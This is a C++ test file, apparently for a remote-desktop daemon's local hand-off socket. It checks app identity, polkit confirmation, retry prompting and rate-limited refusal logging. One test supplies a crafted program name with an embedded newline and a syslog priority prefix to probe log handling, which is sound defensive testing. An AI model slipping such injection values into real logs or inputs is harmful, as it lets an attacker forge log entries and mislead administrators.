    inputhelper::activeSeatUser = [this] { return std::optional<inputhelper::SeatUser>({atScreen.load(), "c1"}); };
    installedApp = [this](const std::string& p) { return isApp && p == python; };
  }
  ~pythonAsApp() {
    installedApp = app;
    inputhelper::activeSeatUser = seat;
  }
};

// A program that registers at the hand-off socket given, as the app does:
// it prints the line it was answered and stays until its input closes.
constexpr char kRegistrant[] = R"(
import socket, sys
s = socket.socket(socket.AF_UNIX)
s.connect(sys.argv[1])
print(s.makefile("rb").readline().decode().rstrip("\n"), flush=True)
sys.stdin.read()
)";

// Only the app itself, held back by the person at the screen (their
// confirmation refused, or not to be had), changes what viewers are told,
// and only while its process lives or until a registration succeeds; the
// app's windows read the same sentence. A knock by any other program
// changes nothing: the hand-off's socket is open to every account.
TEST(PeerRoutes, ViewersHearThatThePersonHoldsTheAppBackOnlyFromTheApp) {
  if (::access("/usr/bin/python3", X_OK) != 0) GTEST_SKIP() << "/usr/bin/python3 is not installed";
  pythonAsApp as;
  const std::string& python = as.python;
  auto& atScreen = as.atScreen;
  auto& isApp = as.isApp;

  peerAPI a;
  uint16_t port = a.sync();
  auto& person = *a.f.verifier;
  const std::string page = "GET /remote HTTP/1.1\r\nHost: alpha\r\n\r\n";
  const std::string notRunning =
      "HTTP/1.1 503 Service Unavailable|remote desktop isn't available: the Velmora app isn't running on alpha\n";
  auto heldBack = [&a] {
    json::Value v;
    auto r = a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/remote-host", std::nullopt, &v);
    return r ? json::stringOr(v, "refused") : "error: " + r.error().message();
  };
  const std::string noPolkit = "This computer can't ask you to confirm it: polkit doesn't answer.";
  const std::string byRules =
      "Others can't control this computer: polkit's rules here don't let you allow the Velmora app to take "
      "connections. Allow Velmora's polkit action (com.velmora.approver.sign) for your account, or ask whoever looks "
      "after this computer to.";
  struct Case {
    const char* name;
    bool app;
    bool seatUser;
    bool confirms, byRule;
    std::string cantAsk;
    std::string refusal;
    bool held;
  } cases[] = {
      {"polkit's rules refuse the app", true, true, false, true, "", byRules, true},
      {"the person dismisses the prompt", true, true, false, false, "",
       "Others can't control this computer: you didn't allow the Velmora app to take connections. Velmora asks "
       "again within 5 minutes, or when it starts again.",
       true},
      {"polkit can't ask the person", true, true, true, false, noPolkit, noPolkit, true},
      {"another program knocks", false, true, false, true, "", python + " isn't the installed Velmora app", false},
      {"the app of an account not at the screen", true, false, false, true, "",
       fmt::format("run by uid {}, but the user at this computer's screen is uid {}", ::geteuid(), ::geteuid() + 1),
       false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    isApp = c.app;
    atScreen = c.seatUser ? ::geteuid() : ::geteuid() + 1;
    person.confirm = c.confirms;
    person.byRule = c.byRule;
    person.cantAsk(c.cantAsk);
    pythonChild r(kRegistrant, {a.handoffPath});
    ASSERT_GT(r.pid, 0);
    EXPECT_EQ(r.line, "refused: " + c.refusal);
    if (c.held) {
      std::string told = exchange("127.0.0.2", port, page);
      EXPECT_EQ(told, "HTTP/1.1 503 Service Unavailable|" + appNotAllowedText("alpha") + "\n");
      EXPECT_TRUE(isAppNotAllowedText(told.substr(told.find('|') + 1))) << "the viewing app knows the sentence";
      EXPECT_EQ(heldBack(), c.refusal);
    } else {
      EXPECT_EQ(exchange("127.0.0.2", port, page), notRunning);
      EXPECT_EQ(heldBack(), "");
    }
    r.end();
    EXPECT_EQ(exchange("127.0.0.2", port, page), notRunning) << "its process ended";
    EXPECT_EQ(heldBack(), "");
  }

  // Held back, then allowed: the registration that succeeds ends it.
  isApp = true;
  atScreen = ::geteuid();
  person.cantAsk("");
  person.confirm = false;
  person.byRule = true;
  pythonChild refused(kRegistrant, {a.handoffPath});
  ASSERT_EQ(heldBack(), byRules);
  person.confirm = true;
  pythonChild allowed(kRegistrant, {a.handoffPath});
  EXPECT_EQ(allowed.line, "ok");
  EXPECT_EQ(heldBack(), "");
}

// Registers again at each line on its input, holding every connection.
constexpr char kRegistrantAgain[] = R"(
import socket, sys
held = []
while True:
    s = socket.socket(socket.AF_UNIX)
    s.connect(sys.argv[1])
    held.append(s)
    print(s.makefile("rb").readline().decode().rstrip("\n"), flush=True)
    if not sys.stdin.readline():
        break
)";

// The app registers again every 2 s: a person who dismissed the prompt
// isn't asked again at each of those, only once the wait has passed or by
// a new run of the app.
TEST(PeerRoutes, ADismissedPromptIsntPutBackAtEveryRetry) {
  if (::access("/usr/bin/python3", X_OK) != 0) GTEST_SKIP() << "/usr/bin/python3 is not installed";
  pythonAsApp as;

  peerAPI a;
  a.sync();
  auto& person = *a.f.verifier;
  person.confirm = false;
  const std::string declined =
      "refused: Others can't control this computer: you didn't allow the Velmora app to take connections. Velmora "
      "asks again within 5 minutes, or when it starts again.";

  pythonChild app(kRegistrantAgain, {a.handoffPath});
  ASSERT_GT(app.pid, 0);
  EXPECT_EQ(app.line, declined);
  EXPECT_EQ(person.prompts(), 1u);
  for (int i = 0; i < 3; i++) EXPECT_EQ(app.again(), declined) << i;
  EXPECT_EQ(person.prompts(), 1u) << "the retries put the prompt back";
  a.f.clock.advance(Daemon::kAskAppAgainAfter - 1s);
  EXPECT_EQ(app.again(), declined);
  EXPECT_EQ(person.prompts(), 1u);

  // Past the wait the person is asked again, and may allow it.
  a.f.clock.advance(1s);
  person.confirm = true;
  EXPECT_EQ(app.again(), "ok");
  EXPECT_EQ(person.prompts(), 2u);
  app.end();

  // A new run of the app is asked at once.
  person.confirm = false;
  pythonChild first(kRegistrantAgain, {a.handoffPath});
  EXPECT_EQ(first.line, declined);
  first.end();
  pythonChild second(kRegistrantAgain, {a.handoffPath});
  EXPECT_EQ(second.line, declined);
  EXPECT_EQ(person.prompts(), 4u);
}

TEST(PeerRoutes, OnlyTheAppMayTakeRemoteDesktopConnections) {
  peerAPI a;
  // The service answers a knock before it logs it: count what it logged.
  struct counter {
    std::mutex mu;
    std::condition_variable cv;
    int n = 0;
  } logged;
  a.f.d.handoff.refused = [&logged, inner = a.f.d.handoff.refused](std::string_view who, std::string_view text) {
    inner(who, text);
    std::lock_guard l(logged.mu);
    logged.n++;
    logged.cv.notify_all();
  };
  auto waitLogged = [&logged](int n) {
    std::unique_lock l(logged.mu);
    logged.cv.wait_for(l, std::chrono::seconds(10), [&] { return logged.n >= n; });
    return logged.n;
  };

  a.f.d.handoff.check = [](const ucred&, int) { return std::string("not the app"); };
  auto refused = receiveHandoffs(base::Context::background(), a.handoffPath, [](int fd) { ::close(fd); });
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(), "not the app");
  EXPECT_FALSE(a.f.d.handoff.registered());
  ASSERT_EQ(waitLogged(1), 1);

  // The real check: this test program isn't the installed app.
  a.f.d.handoff.check = nullptr;
  auto real = receiveHandoffs(base::Context::background(), a.handoffPath, [](int fd) { ::close(fd); });
  ASSERT_FALSE(real);
  EXPECT_TRUE(real.error().message().ends_with("isn't the installed Velmora app")) << real.error().message();
  EXPECT_TRUE(a.f.logged("remote desktop: refused a registration from process"));
  ASSERT_EQ(waitLogged(2), 2);

  // Knocks at full speed from one account are one line a minute, and the
  // reason, which names the caller's program, is cut short.
  a.f.d.handoff.check = [](const ucred&, int) {
    return "/tmp/" + std::string(5000, 'd') + "\n<0>x isn't the installed Velmora app";
  };
  for (int i = 0; i < 20; i++)
    EXPECT_FALSE(receiveHandoffs(base::Context::background(), a.handoffPath, [](int fd) { ::close(fd); }));
  ASSERT_EQ(waitLogged(22), 22);
  auto knocks = [&a] {
    std::vector<std::string> out;
    std::lock_guard l(a.f.logMu);
    for (const auto& line : a.f.logLines)
      if (line.starts_with("remote desktop: ")) out.push_back(line);
    return out;
  };
  EXPECT_EQ(knocks().size(), 1u) << a.f.logText();
  a.f.clock.advance(std::chrono::seconds(61));
  EXPECT_FALSE(receiveHandoffs(base::Context::background(), a.handoffPath, [](int fd) { ::close(fd); }));
  ASSERT_EQ(waitLogged(23), 23);
  auto lines = knocks();
  ASSERT_EQ(lines.size(), 3u) << a.f.logText();
  EXPECT_EQ(lines[1], fmt::format("remote desktop: … and 21 more refusals from uid {} in the last minute", ::geteuid()));
  EXPECT_TRUE(lines[2].ends_with("ddd\n<0>x isn't the installed Velmora app")) << lines[2];
  EXPECT_LE(lines[2].size(), 2 * base::kLogTextMax + 100);
}

}  // namespace
}  // namespace vintrel::daemon
